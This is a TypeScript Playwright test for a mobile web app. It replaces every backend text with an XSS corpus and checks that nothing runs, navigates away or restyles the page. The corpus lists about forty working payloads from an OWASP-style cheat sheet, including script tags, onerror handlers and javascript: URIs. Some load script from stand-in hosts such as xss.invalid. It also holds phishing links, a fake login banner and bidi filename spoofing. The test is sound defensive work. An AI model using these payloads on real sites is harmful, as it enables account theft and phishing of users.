/**
 * The XSS corpus: every text of every backend reply under /mobile/ is replaced by a corpus of
 * filter-evasion vectors (after the OWASP cheat sheet) and the attacks met in this app (a style
 * element that hides the tab bar, a fixed fake "login expired" banner, a link out of the app), and
 * every screen of the route table is opened and its notice and dialogs shown. The page's own CSP is
 * bypassed, so that what is tested is how the app draws backend text, not only the header.
 * None may run script, open a dialog, navigate away, or restyle anything outside its own box.
 */
import type { Browser } from 'playwright-core'
import { startBackend, type Backend } from './backend'
import type { Journey } from './journey'
import { PHONE } from './browser'
import { queryOf, routePaths } from './routeTable'
import { inPool } from './workPool'

/** Set by every vector that runs; each vector's own number tells which. */
const RAN = 'window.__xssRan=(window.__xssRan||[]).concat'

/** The attacks met in this app: a late style element, a fixed fake banner, links out of the app. */
const ATTACKS: readonly string[] = [
  '<p>公告</p><style>.zel-tabbar,nav{display:none!important}body{background:#ff0001!important}</style>',
  '<div style="position:fixed;top:0;left:0;right:0;z-index:99999;background:#ff0001;color:#fff">登录已过期,请重新输入密码</div>',
  '<a href="https://evil.invalid/phish" target="_top">点此领取奖励</a>',
  '<a href="javascript:location=\'https://evil.invalid\'">查看详情</a>',
]

/** Filter-evasion vectors after the OWASP cheat sheet; alerts open a dialog, the others record that they ran. */
const EVASIONS: readonly string[] = [
  `<script>${RAN}(1)</script>`,
  `<SCRIPT SRC=http://xss.invalid/xss.js></SCRIPT>`,
  `<IMG SRC="javascript:${RAN}(3);">`,
  `<IMG SRC=JaVaScRiPt:${RAN}(4)>`,
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  `<a onmouseover="${RAN}(6)">xxs link</a>`,
  `<IMG """><SCRIPT>${RAN}(7)</SCRIPT>">`,
  `<IMG SRC=# onmouseover="${RAN}(8)">`,
  `<IMG SRC=/ onerror="${RAN}(9)"></img>`,
  `<img src=x onerror="&#0000119&#0000105&#0000110&#0000100&#0000111&#0000119.__xssRan=[10]">`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;>`,
  // The tab inside the scheme is the point of this case.
  // eslint-disable-next-line @stylistic/no-tabs
  `<IMG SRC="jav	ascript:alert(12);">`,
  `<IMG SRC="jav&#x09;ascript:alert(13);">`,
  `<IMG SRC=" &#14;  javascript:alert(14);">`,
  `<SCRIPT/XSS SRC="http://xss.invalid/xss.js"></SCRIPT>`,
  `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${RAN}(16)>`,
  `<<SCRIPT>${RAN}(17);//\\<</SCRIPT>`,
  `<iframe src=http://xss.invalid/scriptlet.html <`,
  `</TITLE><SCRIPT>${RAN}(19);</SCRIPT>`,
  `<INPUT TYPE="IMAGE" SRC="javascript:alert(20);">`,
  `<BODY BACKGROUND="javascript:alert(21)">`,
  `<svg/onload=${RAN}(22)>`,
  `<svg><script>${RAN}(23)</script></svg>`,
  `<STYLE>li {list-style-image: url("javascript:alert(24)");}</STYLE><UL><LI>XSS</br>`,
  `<LINK REL="stylesheet" HREF="javascript:alert(25);">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(26);">`,
  `<IFRAME SRC="javascript:alert(27);"></IFRAME>`,
  `<TABLE BACKGROUND="javascript:alert(28)">`,
  `<DIV STYLE="background-image: url(javascript:alert(29))">`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.invalid/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">`,
  `<math><mi xlink:href="javascript:alert(32)">x</mi></math>`,
  `<details open ontoggle="${RAN}(33)">d</details>`,
  `<img src="x" onerror=${RAN}(34)//`,
  `"><script>${RAN}(35)</script>`,
  `'"><img src=x onerror=${RAN}(36)>`,
  `<noscript><p title="</noscript><img src=x onerror=${RAN}(37)>">`,
  `<form action="javascript:alert(38)"><button>x</button></form>`,
  `<base href="https://evil.invalid/">`,
]

export const VECTORS: readonly string[] = [...ATTACKS, ...EVASIONS]

/**
 * Several vectors are deliberately unclosed (an attribute or a raw-text element left open) and would
 * swallow every vector after them: each is followed by the closings that end whatever it opened.
 */
const RESET = '\n<!---->"\'></iframe></noscript></title></textarea></style></table></xmp>\n'
export const CORPUS = VECTORS.join(RESET)

/**
 * Bidi controls that turn the text around them (a title "\u202Egpj.exe" reads "exe.jpg"). Texts other
 * users write (titles, names, level names, notices) start with the override, which must be drawn
 * isolated, so that it cannot turn the screen's own text beside it; every other text carries the
 * embedding, isolate and mark controls.
 */
const USER_TEXT_KEYS = new Set(['title', 'name', 'level_name', 'content', 'notes', 'mobile', 'nickname', 'text'])
const OVERRIDE = '\u202E'
const OTHER_CONTROLS = '\u202A\u202B\u202D\u2066\u2067\u2068\u200F'

/** Every text in a reply's data becomes the corpus; numbers, flags and the shape stay as they are. */
function withCorpus(value: unknown, key = ''): unknown {
  if (Array.isArray(value)) return value.map((v) => withCorpus(v, key))
  if (value && typeof value === 'object') return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, withCorpus(v, k)]))
  // The login token stays a token, so the journey stays signed in.
  if (typeof value === 'string' && key !== 'token') return `${USER_TEXT_KEYS.has(key) ? `${OVERRIDE}gpj.exe` : OTHER_CONTROLS}${CORPUS}`
  return value
}

/** Checks in the page after it has drawn the corpus; source text, as the page runs it. */
const DAMAGE = `(() => {
  const found = []
  if (window.__xssRan) found.push('script ran: vectors ' + window.__xssRan.join(','))
  const tabbar = document.querySelector('.zel-tabbar')
  if (tabbar && location.hash.match(/#\\/pages\\/(index|project|hall|software|my)\\/index/) && getComputedStyle(tabbar).display === 'none') found.push('the tab bar was hidden')
  if (getComputedStyle(document.body).backgroundColor === 'rgb(255, 0, 1)') found.push('the page background was restyled')
  for (const el of document.querySelectorAll('body *')) {
    const style = getComputedStyle(el)
    if (style.backgroundColor === 'rgb(255, 0, 1)') found.push('an element drawn with the attacker\\'s colour: ' + el.tagName)
    if (el.textContent && el.textContent.trim() === '登录已过期,请重新输入密码' && (style.position === 'fixed' || style.position === 'absolute')) found.push('a fake banner laid over the app')
  }
  for (const a of document.querySelectorAll('a[href]')) {
    const href = a.getAttribute('href') || ''
    if (/evil\\.invalid|^\\s*javascript:/i.test(href)) found.push('a link from a reply: ' + href)
  }
  for (const el of document.querySelectorAll('iframe, object, embed, form[action], base, meta[http-equiv]')) found.push('a dangerous element from a reply: ' + el.tagName)
  // A user's text with a bidi override is drawn in an element of its own that isolates it.
  const walker = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT)
  for (let node = walker.nextNode(); node; node = walker.nextNode()) {
    if (!node.data.includes('\u202E')) continue
    const el = node.parentElement
    if (!el || el.getClientRects().length === 0) continue
    const bidi = getComputedStyle(el).unicodeBidi
    const alone = node.data.trimStart().startsWith('\u202E')
    if (!alone || !['isolate', 'isolate-override', 'plaintext'].includes(bidi)) found.push('a user text drawn without bidi isolation in ' + el.tagName.toLowerCase() + '.' + [...el.classList].join('.'))
  }
  return [...new Set(found)]
})()`

async function runScreen(browser: Browser, backend: Backend, token: string, path: string): Promise<string[]> {
  const context = await browser.newContext({ viewport: PHONE, isMobile: true, hasTouch: true, locale: 'zh-CN', bypassCSP: true })
  const problems: string[] = []
  try {
    const page = await context.newPage()
    await page.addInitScript((t: string) => {
      localStorage.setItem('token', t)
      localStorage.setItem('zelvor-sim:interstitialSeconds', '0')
    }, token)
    page.on('dialog', (d) => { problems.push(`a dialog opened: ${d.message()}`); void d.dismiss() })
    page.on('pageerror', (e) => problems.push(`page error: ${e.message}`))
    // Nothing leaves for the attacker's hosts; a request there would mean a vector got through.
    await page.route((url) => url.hostname.endsWith('.invalid'), (route) => {
      problems.push(`a request to ${route.request().url()}`)
      return route.abort()
    })
    await page.route((url) => url.pathname.startsWith('/mobile/') && !url.pathname.startsWith('/mobile/api/login'), async (route) => {
      try {
        const real = await route.fetch()
        const reply = (await real.json().catch(() => null)) as Record<string, unknown> | null
        if (!reply) return await route.fulfill({ response: real })
        // A notice is always there to show; every reply is a success carrying the corpus.
        const data = reply.data ?? (route.request().url().includes('getNotice') ? { id: 1, title: '', content: '' } : null)
        await route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ ...reply, code: 1, data: withCorpus(data) }) })
      } catch {
        // The page went away.
      }
    })
    await page.goto(`${backend.url}/#${path}${queryOf(backend, path)}`)
    await page.waitForLoadState('networkidle', { timeout: 5000 }).catch(() => undefined)
    // Text drawn as HTML sits in dialogs and rich-text boxes: let them open, then tap what a reply drew.
    await page.waitForTimeout(400)
    await page.getByText('点此领取奖励').first().click({ timeout: 500 }).catch(() => undefined)
    await page.getByText('查看详情').first().click({ timeout: 500 }).catch(() => undefined)
    await page.waitForTimeout(200)
    if (!page.url().startsWith(backend.url)) problems.push(`navigated away to ${page.url()}`)
    else problems.push(...((await page.evaluate(DAMAGE)) as string[]))
  } catch (error) {
    problems.push(`journey step failed: ${error instanceof Error ? error.message.split('\n')[0] : String(error)}`)
  } finally {
    await context.close()
  }
  return problems
}

export const journeys: Journey[] = [
  {
    name: 'XSS corpus in every backend text of every screen runs nothing and restyles nothing',
    long: true,
    async run({ browser }) {
      const backend = await startBackend({ hostSim: true })
      try {
        const token = await backend.login(backend.seed.mobile, backend.seed.password)
        const paths = routePaths()
        const failures: string[] = []
        await inPool(paths, 10, async (path) => {
          for (const problem of await runScreen(browser, backend, token, path)) failures.push(`${path}: ${problem}`)
        })
        console.log(`      XSS corpus: ${VECTORS.length} vectors in every text of ${paths.length} screens, ${failures.length} problems`)
        if (failures.length > 0) throw new Error(`the XSS corpus found ${failures.length} problems:\n${[...new Set(failures)].sort().join('\n')}`)
      } finally {
        await backend.close()
      }
    },
  },
]
